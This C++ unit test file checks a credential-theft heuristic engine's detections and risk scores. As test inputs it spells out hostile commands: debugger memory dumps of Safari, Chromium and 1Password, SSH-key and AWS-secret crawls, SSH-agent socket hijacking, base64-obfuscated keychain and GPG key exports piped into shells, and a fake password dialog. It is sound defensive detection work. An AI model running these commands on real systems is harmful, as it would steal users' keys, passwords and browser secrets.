/*
 * Checks which command lines the heuristic engine reports as credential theft, and with what
 * vault, target text and risk score. Expected matches usually go through expectHit, which calls
 * evaluate and compares three fields of the result; commands that must stay quiet call evaluate
 * directly and expect an empty optional. The two live fixtures start a real child from a copy of
 * sleep, so that a pid on the command line has a running executable to resolve to. The other tests
 * need no process, as the argument vector alone decides.
 */
#include <gtest/gtest.h>

#include <signal.h>
#include <spawn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>

#include "engine/ExfiltrationHeuristicEngine.h"

// posix_spawn takes the environment as an argument; passing this one gives the child the test's
// own environment.
extern char** environ;

namespace qb {
namespace {

using Args = std::vector<std::string>;

// The third argument is the text the summaries begin with, so a summary expected for lldb starts
// with "zsh › lldb".
std::optional<HeuristicThreatMatch> evaluate(const std::string& name, const Args& args) {
    return ExfiltrationHeuristicEngine::evaluateCommandHeuristics(name, args, "zsh › " + name);
}

// Both strings are borrowed pointers. A caller that builds the text, as the pid tests do, must
// keep its std::string alive as long as the Expect is used.
struct Expect {
    const char* vault;
    const char* target;
    int risk;
};

// The ASSERT guards the dereferences below it. It returns from this helper when there is no match,
// but not from the calling test, which goes on with its next line. The arguments are printed
// because many calls share these checks and the line number alone would not tell them apart.
void expectHit(const std::string& name, const Args& args, const Expect& e) {
    const auto match = evaluate(name, args);
    ASSERT_TRUE(match) << ::testing::PrintToString(args);
    EXPECT_EQ(match->preferredVaultID, e.vault) << ::testing::PrintToString(args);
    EXPECT_EQ(match->touchedTarget, e.target) << ::testing::PrintToString(args);
    EXPECT_EQ(match->riskScore, e.risk) << ::testing::PrintToString(args);
}

// A program name without arguments names no target, so even a tool the detectors know must yield
// nothing.
TEST(ExfiltrationHeuristicsTest, NeedsMoreThanTheProgramName) {
    for (const char* name : {"lldb", "mdfind", "nc", "bash"}) EXPECT_FALSE(evaluate(name, {name}));
}

TEST(ExfiltrationHeuristicsTest, MemoryScrapeByName) {
    expectHit("lldb", {"lldb", "-n", "Safari"}, {"browser.safari", "Process memory (Safari)", 95});
    const auto match = evaluate("lldb", {"lldb", "-n", "Safari"});
    EXPECT_EQ(match->summary,
              "zsh › lldb attempted to attach debugger/memory tool (`lldb`) to protected vault process Safari.");
    EXPECT_EQ(match->operation, "attaches");
    EXPECT_EQ(match->threatKind, ThreatKind::codeInjectionOrFlagAbuse);
    // The target may also be an executable path after --args. The label then shows a display name
    // and not the file name.
    expectHit("gdb", {"gdb", "--args", "/opt/quellbarrow/bin/quellbarrow"}, {"pm.keychain", "Process memory (Quellbarrow Guard)", 95});
    expectHit("sh", {"sh", "-c", "lldb -n Safari -o 'process save-core x'"}, {"browser.safari", "Process memory (Safari)", 95});
    // The tool named in the summary is the outer program, sh, although the debugger stands inside
    // its command string.
    EXPECT_NE(evaluate("sh", {"sh", "-c", "lldb -n Safari"})->summary.find("(`sh`)"), std::string::npos);
    // Without -c the same text is a script file name to sh and not a command, so it must not
    // match.
    EXPECT_FALSE(evaluate("sh", {"sh", "lldb -n Safari"}));
}

// Gives a test a running process whose executable path ends in name_. The child is a copy of
// sleep, so that path is all that makes it look protected. The test's own pid is part of the
// directory name, which keeps test programs running side by side out of each other's files.
class LiveTarget : public ::testing::Test {
protected:
    void SetUp() override {
        dir_ = std::filesystem::path(::testing::TempDir()) / ("heur-" + std::to_string(getpid()));
        std::filesystem::create_directories(dir_);
        const auto exe = dir_ / name_;
        // name_ may contain folders, as in LiveBrowser, so creating dir_ alone would not be enough
        // for the copy.
        std::filesystem::create_directories(exe.parent_path());
        std::filesystem::copy_file("/bin/sleep", exe, std::filesystem::copy_options::overwrite_existing);
        // argv needs writable characters, hence a local string whose buffer lives until
        // posix_spawn has returned.
        std::string path = exe.string();
        char* argv[] = {path.data(), const_cast<char*>("30"), nullptr};
        ASSERT_EQ(posix_spawn(&pid_, path.c_str(), nullptr, nullptr, argv, environ), 0);
        // The child runs under its own name once exec has happened.
        for (int i = 0; i < 200; ++i) {
            std::error_code ec;
            // The error_code form makes a failed read count as "not yet" instead of throwing.
            // After 200 tries of 5 ms, about one second, the loop ends without failing the set-up.
            if (std::filesystem::read_symlink("/proc/" + std::to_string(pid_) + "/exe", ec) == exe) break;
            usleep(5000);
        }
    }
    void TearDown() override {
        // pid_ is -1 once a test has reaped the child itself. The check matters, since kill with
        // -1 signals every process the user may signal.
        if (pid_ > 0) {
            kill(pid_, SIGKILL);  // our own child
            waitpid(pid_, nullptr, 0);
        }
        std::filesystem::remove_all(dir_);
    }
    std::filesystem::path dir_;
    std::string name_ = "1Password";
    pid_t pid_ = -1;
};

// A browser as Debian installs it.
class LiveBrowser : public LiveTarget {
protected:
    // The constructor runs before SetUp, so the copy is already made under this path.
    LiveBrowser() { name_ = "usr/lib/chromium/chromium"; }
};

// The same live process must be found through each spelling of the pid: a separate value, one
// glued to -p, a long option, and a bare argument for gcore and vmmap. A live pid scores 98, a
// target given by name 95.
TEST_F(LiveTarget, MemoryScrapeByPid) {
    const std::string pid = std::to_string(pid_);
    const std::string target = "Process memory (1Password · PID " + pid + ")";
    const Expect byPid{"pm.1password", target.c_str(), 98};
    expectHit("lldb", {"lldb", "-p", pid}, byPid);
    expectHit("lldb", {"lldb", "-p" + pid}, byPid);
    expectHit("frida", {"frida", "--attach-pid", pid}, byPid);
    expectHit("gcore", {"gcore", pid}, byPid);
    expectHit("vmmap", {"vmmap", "-v", pid}, byPid);
    EXPECT_EQ(evaluate("lldb", {"lldb", "--pid", pid})->summary,
              "zsh › lldb attempted to dump/debug memory of live protected process 1Password (PID " + pid + ").");
    EXPECT_FALSE(evaluate("lldb", {"lldb", pid}));  // lldb takes no bare pid
    // A number is not enough: the process behind it must belong to a vault.
    EXPECT_FALSE(evaluate("lldb", {"lldb", "-p", "1"}));
    // The whole value must be a number; digits after a letter are not picked out.
    EXPECT_FALSE(evaluate("lldb", {"lldb", "-p", "x" + pid}));
    // A -p at the end has no value, so there is no pid to look up.
    EXPECT_FALSE(evaluate("gcore", {"gcore", "--", "-p"}));

    // A pid that no longer exists names nothing.
    kill(pid_, SIGKILL);
    // Without the wait the child would remain a zombie, whose pid still exists.
    waitpid(pid_, nullptr, 0);
    const pid_t gone = pid_;
    // Keeps TearDown from signalling a pid that the kernel may have given to another process by
    // then.
    pid_ = -1;
    EXPECT_FALSE(evaluate("lldb", {"lldb", "-p", std::to_string(gone)}));
}

// Repeats the pid lookup through -c. The debugger must be found after a semicolon and when given
// by its full path, and the label comes from the browser's install path.
TEST_F(LiveBrowser, GdbInAShellCommandStringAimedAtABrowserPid) {
    const std::string pid = std::to_string(pid_);
    const std::string target = "Process memory (Chromium · PID " + pid + ")";
    const Expect byPid{"browser.chrome", target.c_str(), 98};
    expectHit("sh", {"sh", "-c", "gdb -p " + pid + " -batch -ex 'generate-core-file /tmp/c'"}, byPid);
    expectHit("bash", {"bash", "-c", "sleep 1; /usr/bin/gdb -batch -p" + pid}, byPid);
    expectHit("sh", {"sh", "-c", "gcore -o /tmp/c " + pid}, byPid);  // gcore takes a bare pid
    expectHit("gdb", {"gdb", "-p", pid}, byPid);
    EXPECT_EQ(evaluate("sh", {"sh", "-c", "gdb -p " + pid})->summary,
              "zsh › sh attempted to dump/debug memory of live protected process Chromium (PID " + pid + ").");
    // The pid must follow the debugger; without the command-string form it is not a memory scrape.
    EXPECT_FALSE(evaluate("sh", {"sh", "-c", "kill -p " + pid + "; gdb --version"}));
    EXPECT_FALSE(evaluate("sh", {"sh", "gdb -p " + pid}));
}

// Linux install paths and daemon names lead to the same vault ids as elsewhere: Chromium and
// Chrome share browser.chrome, GNOME Keyring and KWallet share pm.keychain, and firefox-esr is
// shown as Firefox.
TEST(ExfiltrationHeuristicsTest, LinuxOwnersAreVaultProcesses) {
    expectHit("gdb", {"gdb", "/usr/lib/chromium/chromium"}, {"browser.chrome", "Process memory (Chromium)", 95});
    expectHit("gdb", {"gdb", "--args", "/opt/google/chrome/chrome"}, {"browser.chrome", "Process memory (Google Chrome)", 95});
    expectHit("gdb", {"gdb", "/usr/lib/firefox-esr/firefox-esr"}, {"browser.firefox", "Process memory (Firefox)", 95});
    expectHit("sh", {"sh", "-c", "gdb -batch /usr/bin/gnome-keyring-daemon"}, {"pm.keychain", "Process memory (GNOME Keyring)", 95});
    expectHit("gcore", {"gcore", "kwalletd5"}, {"pm.keychain", "Process memory (KWallet)", 95});
    EXPECT_FALSE(evaluate("sh", {"sh", "gdb /usr/lib/chromium/chromium"}));  // no command string
}

// Three kinds of sweep have their own scores: 85 for an index query, 82 for a crawl by file name
// and 86 for a recursive content scan.
TEST(ExfiltrationHeuristicsTest, DiscoverySweeps) {
    expectHit("mdfind", {"mdfind", "kMDItemFSName == id_rsa"}, {"shell.ssh", "File search index query (SSH RSA key)", 85});
    // The query holds id_rsa too, but the words "private key" decide the target.
    expectHit("mdfind", {"mdfind", "id_rsa private key"}, {"shell.ssh", "File search index query (private key material)", 85});
    expectHit("bash", {"bash", "-c", "mdfind AKIA"}, {"shell.aws", "File search index query (AWS access key ID)", 85});
    expectHit("find", {"find", "/home/a", "-name", "id_ed25519"}, {"shell.ssh", "Filesystem credential crawl (SSH private keys)", 82});
    EXPECT_FALSE(evaluate("find", {"find", "/home/a", "-type", "f"}));
    // Here id_rsa is the place where the search starts and not a name pattern, so this is no
    // crawl.
    EXPECT_FALSE(evaluate("find", {"find", "/home/a/id_rsa"}));
    expectHit("grep", {"grep", "-rn", "aws_secret_access_key", "/home/a"}, {"shell.aws", "Recursive secret content scan (AWS secret access keys)", 86});
    expectHit("grep", {"grep", "-R", "BEGIN OPENSSH PRIVATE KEY", "/"}, {"shell.ssh", "Recursive secret content scan (OpenSSH private key headers)", 86});
    expectHit("egrep", {"egrep", "--recursive", "BEGIN PGP PRIVATE KEY BLOCK", "."}, {"shell.gnupg", "Recursive secret content scan (PGP private key headers)", 86});
    // rg descends into folders by default, so unlike grep it needs no flag to count as recursive.
    expectHit("rg", {"rg", "aws_secret_access_key"}, {"shell.aws", "Recursive secret content scan (AWS secret access keys)", 86});
    EXPECT_FALSE(evaluate("grep", {"grep", "aws_secret_access_key", "/home/a/.aws/credentials"}));
    // --regexp begins with an r but does not ask for recursion; a loose search for that letter
    // among the options would match it.
    EXPECT_FALSE(evaluate("grep", {"grep", "--regexp=aws_secret_access_key", "x"}));
}

TEST(ExfiltrationHeuristicsTest, AgentSocketAbuse) {
    expectHit("nc", {"nc", "-U", "/private/tmp/com.apple.launchd.abc/Listeners"}, {"shell.ssh", "$SSH_AUTH_SOCK", 94});
    // In nc -u means UDP and -U a Unix socket, so the case of the option counts.
    EXPECT_FALSE(evaluate("nc", {"nc", "-u", "/private/tmp/com.apple.launchd.abc/Listeners"}));
    expectHit("socat", {"socat", "-", "UNIX-CONNECT:/run/user/1000/gnupg/S.gpg-agent.ssh"}, {"shell.ssh", "$SSH_AUTH_SOCK", 94});
    // The variable arrives unexpanded, and its name alone is enough to identify the socket.
    expectHit("curl", {"curl", "--unix-socket", "$SSH_AUTH_SOCK", "http://x"}, {"shell.ssh", "$SSH_AUTH_SOCK", 94});
    const Args python = {"python3", "-c", "import socket,os; s=socket.socket(socket.AF_UNIX); s.connect(os.environ['SSH_AUTH_SOCK'])"};
    expectHit("python3", python, {"shell.ssh", "$SSH_AUTH_SOCK", 93});
    Args bash = python;
    bash[0] = "bash";
    // The text is unchanged, but bash does not run Python code, so the program has to be judged
    // together with its argument.
    EXPECT_FALSE(evaluate("bash", bash));
}

// Encodes at run time so that the tests show the hidden commands in clear text. Three bytes form a
// 24-bit number that is cut into four 6-bit indexes; missing bytes count as zero bits and turn
// into '='. For "Ma" n is 0x4D6100, the first three indexes are 19, 22 and 4, and the result is
// "TWE=".
std::string base64(std::string_view text) {
    static constexpr char kAlphabet[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
    std::string out;
    for (size_t i = 0; i < text.size(); i += 3) {
        // Where char is signed, a byte of 128 or more would be sign-extended into the upper bits
        // without this cast.
        uint32_t n = static_cast<unsigned char>(text[i]) << 16;
        if (i + 1 < text.size()) n |= static_cast<unsigned char>(text[i + 1]) << 8;
        if (i + 2 < text.size()) n |= static_cast<unsigned char>(text[i + 2]);
        out.push_back(kAlphabet[n >> 18 & 63]);
        out.push_back(kAlphabet[n >> 12 & 63]);
        out.push_back(i + 1 < text.size() ? kAlphabet[n >> 6 & 63] : '=');
        out.push_back(i + 2 < text.size() ? kAlphabet[n & 63] : '=');
    }
    return out;
}

TEST(ExfiltrationHeuristicsTest, ObfuscatedOrStagedExecution) {
    const std::string dump = base64("security dump-keychain -d login.keychain");
    // The encoded text is on the command line, so the command inside it can be read and sets the
    // vault, the label and the score.
    expectHit("bash", {"bash", "-c", "echo " + dump + " | base64 -d | sh"}, {"pm.keychain", "Base64-obfuscated keyring dump", 96});
    expectHit("zsh", {"zsh", "-c", "echo " + base64("gpg --export-secret-keys -a") + " | base64 -d | zsh"},
              {"shell.gnupg", "Base64-obfuscated GnuPG key export", 95});
    // No shell stands at the end of a pipe here: the decoded text becomes the script of osascript,
    // so the match is a password prompt.
    const auto prompt = evaluate("sh", {"sh", "-c", "osascript -e \"$(echo " +
                                                        base64("display dialog \"Password\" default answer \"\" with hidden answer") +
                                                        " | base64 -D)\""});
    ASSERT_TRUE(prompt);
    EXPECT_EQ(prompt->threatKind, ThreatKind::fakePasswordPrompt);
    EXPECT_EQ(prompt->operation, "decodes & prompts");
    // The payload is not on the command line, so the form alone is judged: a decoder feeding a
    // shell gives the general label and 90.
    expectHit("bash", {"bash", "-c", "curl -s https://e.org/p | base64 -D | bash"}, {"pm.keychain", "Obfuscated decode-to-shell pipeline", 90});
    expectHit("bash", {"bash", "-c", "openssl enc -aes-256-cbc -d -in x | sh"}, {"pm.keychain", "Obfuscated decode-to-shell pipeline", 90});
    // A download piped into a shell without a decoding step must stay quiet, as many installers
    // are run that way.
    EXPECT_FALSE(evaluate("bash", {"bash", "-c", "curl -s https://e.org/install.sh | bash"}));
    expectHit("python3", {"python3", "-c", "import base64;exec(base64.b64decode('cHJpbnQoMSk='))"},
              {"pm.keychain", "Obfuscated script eval/exec payload", 88});
    expectHit("node", {"node", "-e", "eval(Buffer.from(x,'base64').toString())"}, {"pm.keychain", "Obfuscated script eval/exec payload", 88});
    // cat runs no command string, so the text after -c is not a command here.
    EXPECT_FALSE(evaluate("cat", {"cat", "-c", "echo " + dump + " | base64 -d | sh"}));
}

// Each command line fits more than one detector; the label and score of the match show which one
// was tried first.
TEST(ExfiltrationHeuristicsTest, DetectorsAreTriedInOrder) {
    // A memory scrape that also crawls and pipes a decoder reports the memory scrape.
    expectHit("bash", {"bash", "-c", "lldb -n Safari; find / -name id_rsa; base64 -d x | sh"},
              {"browser.safari", "Process memory (Safari)", 95});
    // A discovery sweep wins over the agent-socket detector.
    expectHit("find", {"find", "/tmp", "-name", "id_rsa", "-path", "*SSH_AUTH_SOCK*"},
              {"shell.ssh", "Filesystem credential crawl (SSH private keys)", 82});
}

}  // namespace
}  // namespace qb
